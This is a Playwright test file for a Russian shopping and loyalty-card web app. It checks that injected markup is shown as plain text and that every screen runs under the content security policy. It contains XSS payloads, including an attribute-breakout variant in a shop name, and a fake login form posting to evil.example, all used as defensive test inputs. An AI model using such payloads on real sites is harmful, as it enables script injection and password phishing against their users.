/*
 * Feeds markup and forms into texts the app displays and checks that they come out as plain text
 * or not at all, and that the screens work under the content security policy. Hostile text enters
 * through altered server replies, a refused camera or typed input, put in place before the text is
 * shown. The checks first wait for the visible text and then look for leftovers, since something
 * absent proves nothing on a page not yet drawn. Script that ran would leave a flag on the window.
 */
import type { Page } from '@playwright/test';
import { test, expect, openApp } from './fixtures/standIn.ts';
import {
  cardTabPage,
  openAccountSettings,
  openTab,
  storeAccount,
  submitLogin,
} from './fixtures/cardLogin.ts';
import { demoCard } from '../../servers/src/db/demoCards.ts';
import { goodsWhere, has } from './fixtures/seededGoods.ts';
import { shownDialog } from './fixtures/dialogs.ts';
import { openInView, pageInTab } from './fixtures/tabs.ts';

const active = demoCard('active');
/**
 * If this is parsed as HTML, the picture fails to load and its error handler sets the flag. That
 * works even for markup inserted through innerHTML, where a script element would not run.
 */
const PAYLOAD = '<img src=x onerror="window.__ran = true">';

const dialog = shownDialog;
/** Where each tab's pages are, by the tab's label. */
const VIEWS: Record<string, string> = {
  Каталог: 'search',
  Подборки: 'lists',
  Тележка: 'basket',
  Магазины: 'map',
};

async function expectShownAsText(page: Page, text: string): Promise<void> {
  // The dialog's text is its description; as HTML, the payload would have become a picture in it.
  await expect(dialog(page)).toHaveAccessibleDescription(text);
  // Two separate traces are checked: an image element, which shows the text was parsed, and the
  // flag, which shows that script ran. Hidden images count as well.
  await expect(dialog(page).getByRole('img', { includeHidden: true })).toHaveCount(0);
  expect(await page.evaluate(() => (window as { __ran?: boolean }).__ran)).toBeUndefined();
}

/**
 * The message becomes the error's text, which the app repeats in its alert. The replacement is
 * made as the page starts, so this has to be called before the app opens.
 */
async function refuseCamera(page: Page, message: string): Promise<void> {
  await page.addInitScript((text) => {
    navigator.mediaDevices.getUserMedia = () => Promise.reject(new DOMException(text, 'NotAllowedError'));
  }, message);
}

test.describe('script in alert texts', () => {
  test('a login refusal from the server is shown as text', async ({ page }) => {
    await page.route(
      (url) => url.pathname.endsWith('/j_son_account.php'),
      async (route) => {
        // Other requests to the same address go on to the server unchanged; just the login post
        // gets the made-up refusal.
        if (!route.request().postData()?.includes('login=1')) return route.continue();
        return route.fulfill({ json: { errorText: PAYLOAD, session: '' } });
      },
    );
    await openApp(page);
    const settings = await openAccountSettings(page);
    // The password does not matter here, as the route answers before the server sees the login.
    await submitLogin(settings, active.number, 'wrong');
    await expectShownAsText(page, PAYLOAD);
  });

  test('a scanner error on account settings is shown as text', async ({ page }) => {
    await refuseCamera(page, PAYLOAD);
    await openApp(page);
    const settings = await openAccountSettings(page);
    await settings.getByRole('link', { name: 'Сканировать' }).tap();
    await expectShownAsText(page, `Ошибка при сканировании: ${PAYLOAD}`);
  });

  test('a scanner error in the catalogue is shown as text', async ({ page }) => {
    await refuseCamera(page, PAYLOAD);
    await openApp(page);
    await openTab(page, 'Каталог');
    await pageInTab(page, 'search').getByRole('link', { name: 'Сканировать штрихкод' }).tap();
    await expectShownAsText(page, `Ошибка при сканировании: ${PAYLOAD}`);
  });

  test('a scanned code the basket does not know is shown as text', async ({ page }) => {
    await openApp(page);
    await openTab(page, 'Тележка');
    const basket = pageInTab(page, 'basket');
    await basket.getByRole('link', { name: 'Действия' }).tap();
    await page
      .getByRole('dialog', { name: 'Действия' })
      .getByRole('button', { name: 'Сканировать штрих-код' })
      .tap();
    // Here the hostile text comes in as a typed code, and the basket repeats it when it finds no
    // such goods.
    await page.getByRole('textbox', { name: 'Цифры под штрихкодом' }).fill(PAYLOAD);
    await page.getByRole('button', { name: 'Готово' }).tap();
    await expectShownAsText(page, `Товар не найден: ${PAYLOAD}`);
  });
});

test.describe('content security policy', () => {
  test('the document carries it, and every screen works under it with no violation', async ({ page }) => {
    // Frames (the wallet button's) report to the top page, whose list the test reads.
    await page.addInitScript(() => {
      const top = (window.top ?? window) as Window & { __violations?: string[] };
      // The first frame to run this creates the list and later ones add to it. A plain assignment
      // would drop what had been collected before.
      const seen = (top.__violations ??= []);
      // An entry holds the broken rule and what it stopped, such as 'script-src-elem inline', so a
      // failing comparison at the end names the cause.
      document.addEventListener('securitypolicyviolation', (event) =>
        seen.push(`${event.violatedDirective} ${event.blockedURI}`),
      );
    });
    const violations = () => page.evaluate(() => (window as { __violations?: string[] }).__violations ?? []);

    // The policy is read from the response to this navigation, which is why the page is loaded
    // directly before the usual opening.
    const served = await page.goto('/');
    expect(served?.headers()['content-security-policy']).toMatch(/script-src 'self'/);
    await expect(page.getByRole('navigation', { name: 'Разделы' })).toBeVisible();
    await openApp(page);

    // The feed with its goods, a goods item's page and a promotion's.
    await expect(pageInTab(page, 'actions', 'actions').getByRole('listitem').first()).toBeVisible();
    const goods = goodsWhere(has.pieces);
    await openInView(page, `/item/?id=${goods.id}`, 'actions');
    await expect(pageInTab(page, 'actions', 'item').getByText(goods.descr)).toBeVisible();
    await openInView(page, '/promodetail/?url=molochnaya-nedelya/', 'actions');
    await expect(
      pageInTab(page, 'actions', 'promodetail')
        .getByRole('img', { name: 'Неделя молочных продуктов' })
        .first(),
    ).toHaveJSProperty('complete', true);

    // An information page from the site.
    await openInView(page, '/whoweare/', 'actions');
    const whoweare = pageInTab(page, 'actions', 'whoweare');
    await expect(whoweare).toBeVisible();
    // The spinner's going means the page's content has arrived, so it has been put on screen under
    // the policy before the test moves on.
    await expect(whoweare.getByRole('progressbar')).toHaveCount(0);

    for (const [tab, view] of Object.entries(VIEWS)) {
      await openTab(page, tab);
      // Only the tab in front is displayed.
      await expect(pageInTab(page, view)).toBeVisible();
    }

    // The card screen with its barcode and the wallet's button, after a login.
    const settings = await openAccountSettings(page);
    await submitLogin(settings, active.number, active.password ?? '');
    const account = cardTabPage(page, 'account');
    // Drawn: the picture holds the canvas of the symbol instead of its spinner.
    await expect(
      account.getByRole('img', { name: 'Штрихкод карты для кассы' }).locator('canvas'),
    ).toBeVisible();
    // The wallet's button lives in a frame of its own, so it is found through the frame's content
    // and not in the page.
    await page
      .getByTitle('Сохранить в кошелёк')
      .contentFrame()
      .getByRole('button', { name: 'Сохранить в кошелёк' })
      .tap();
    // The wallet's sheet covers the app, which is hidden under it (and so found only among hidden ones).
    await expect(page.getByRole('main', { includeHidden: true })).toHaveCSS('visibility', 'hidden');

    // Read once, after the last screen, so a violation on a screen visited along the way fails
    // here too.
    expect(await violations()).toEqual([]);
  });

  test('a login form in a promotion text is not shown', async ({ page }) => {
    await page.route(
      (url) => /\/site\/actions\/.+/.test(url.pathname),
      async (route) => {
        // The real reply is fetched and the form added to the end of its text. The promotion's own
        // words remain, and their appearing below shows that the altered text was drawn.
        const reply = await route.fetch();
        const promo = (await reply.json()) as { title: string; text: string };
        const form =
          '<form action="https://evil.example/"><input name="password"><button>Войти</button></form>';
        await route.fulfill({ response: reply, json: { ...promo, text: `${promo.text}${form}` } });
      },
    );
    await openApp(page);
    await openInView(page, '/promodetail/?url=molochnaya-nedelya/', 'actions');
    const promo = pageInTab(page, 'actions', 'promodetail');
    await expect(promo.getByText(/Всю неделю молоко/)).toBeVisible();
    // Nothing of the form is left, shown or hidden: no field, no button.
    await expect(promo.getByRole('textbox', { includeHidden: true })).toHaveCount(0);
    await expect(promo.getByRole('button', { includeHidden: true })).toHaveCount(0);
  });
});

test.describe('markup in shop names', () => {
  test('shows as text in the new order form and in account settings', async ({ page }) => {
    // The leading quote and bracket would close a single-quoted attribute and its tag, so the name
    // tests being pasted into an attribute as well as into content.
    const name = `'><img src=x onerror="window.__ran = true">Тавролин`;
    let served = 0;
    await page.route(
      (url) => url.pathname === '/goods/shops',
      async (route) => {
        const reply = await route.fetch();
        const shops = (await reply.json()) as Array<{ name: string; canOrder?: boolean }>;
        // A shop that takes orders, so both choices list it.
        const renamed = shops.findIndex((shop) => shop.canOrder === true);
        await route.fulfill({
          response: reply,
          json: shops.map((shop, i) => (i === renamed ? { ...shop, name } : shop)),
        });
        // Counted after the reply is delivered, so a count above zero means the app has been sent
        // the renamed shop.
        served += 1;
      },
    );
    // A logged-in card with goods in its basket, so the basket offers the order form.
    const login = await page.request.post('/site/j_son_account.php', {
      form: { login: '1', card: active.number, password: active.password ?? '', token: '1' },
    });
    const { token } = (await login.json()) as { token: string };
    // Stored before the app opens, so it starts out logged in with the token the server has just
    // issued.
    await storeAccount(page, { card: active.number, token, options: {}, barcode: '' });
    const goods = goodsWhere(`${has.pieces} AND g.price IS NOT NULL`);
    // Requests made through the page share its cookies, so this fills the basket of the session
    // that logged in above. The goods need a price and a count in pieces to match the order line.
    await page.request.post('/site/j_son_order.php', {
      form: {
        basket: '1',
        save: '1',
        items: JSON.stringify([{ id: goods.id, item: { id: goods.id }, cnt: 1 }]),
      },
    });
    await openApp(page);

    // A chooser draws the shops list at hand and asks for it again: the next one draws the reply.
    const settings = await openAccountSettings(page);
    await expect.poll(() => served).toBeGreaterThan(0);
    await settings.getByRole('link', { name: 'Назад' }).tap();

    await openTab(page, 'Тележка');
    await page.getByRole('link', { name: 'Действия' }).tap();
    await page
      .getByRole('dialog', { name: 'Действия', exact: true })
      .getByRole('button', { name: 'Заказать' })
      .tap();
    const form = page.getByRole('region', { name: 'Новый заказ', exact: true });
    await form.getByText('В магазине', { exact: true }).tap();
    const orderChooser = page.getByRole('dialog', { name: 'В магазине' });
    await expect(orderChooser.getByText(name, { exact: true })).toBeVisible();
    await expect(orderChooser.getByRole('img', { includeHidden: true })).toHaveCount(0);
    // Chosen, it is the form's shop under the same name.
    await orderChooser.getByText(name, { exact: true }).tap();
    // The name holds characters with a meaning in patterns, such as the dot in `window.__ran`.
    // Each gets a backslash so it matches itself, and the closing `$` allows nothing after the
    // name.
    await expect(form.getByRole('link', { name: /В магазине/ })).toHaveAccessibleName(
      new RegExp(`В магазине ${name.replace(/[.*+?^${}()|[\]\\]/g, '\\$&')}$`),
    );

    const again = await openAccountSettings(page);
    await again.getByText('Мой магазин').tap();
    const settingsChooser = page.getByRole('dialog', { name: 'Мой магазин' });
    await expect(settingsChooser.getByText(name, { exact: true })).toBeVisible();
    await expect(settingsChooser.getByRole('img', { includeHidden: true })).toHaveCount(0);
    // The flag would have stayed on the window, so this one check covers the order form and the
    // settings chooser together.
    expect(await page.evaluate(() => (window as { __ran?: boolean }).__ran)).toBeUndefined();
  });
});
